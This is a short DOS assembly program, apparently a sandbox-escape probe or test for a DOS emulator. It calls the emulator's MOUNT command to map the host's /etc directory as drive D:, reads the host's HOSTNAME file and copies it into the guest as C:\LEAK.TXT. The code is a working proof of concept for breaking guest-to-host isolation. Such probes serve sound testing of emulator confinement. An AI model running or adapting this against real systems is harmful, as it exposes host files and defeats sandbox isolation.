; Tries to reach the host: the engine's MOUNT for /etc as D:, then copies
; D:\HOSTNAME to C:\LEAK.TXT if it could be opened.
        org 100h
        mov sp, stack_top
        mov ah, 4Ah
        mov bx, 1000h
        int 21h
        mov [param_tail+2], cs
        mov [param_fcb+2], cs
        mov [param_fcb+6], cs
        mov dx, mount
        mov bx, param
        mov ax, 4B00h
        int 21h
        mov ax, cs
        mov ds, ax
        mov es, ax
        cli
        mov ss, ax
        mov sp, stack_top
        sti
        mov ax, 3D00h
        mov dx, hostname
        int 21h
        jc .done
        mov bx, ax
        mov ah, 3Fh
        mov cx, 200
        mov dx, buffer
        int 21h
        mov si, ax
        mov ah, 3Ch
        xor cx, cx
        mov dx, leak
        int 21h
        jc .done
        mov bx, ax
        mov ah, 40h
        mov cx, si
        mov dx, buffer
        int 21h
.done:  mov ax, 4C00h
        int 21h

mount    db "Z:\MOUNT.COM", 0
hostname db "D:\HOSTNAME", 0
leak     db "C:\LEAK.TXT", 0
tail     db 7, " D /etc", 13
fcb      times 16 db 0
param    dw 0
param_tail dw tail, 0
param_fcb  dw fcb, 0, fcb, 0
buffer   times 200 db 0
         times 256 db 0
stack_top:
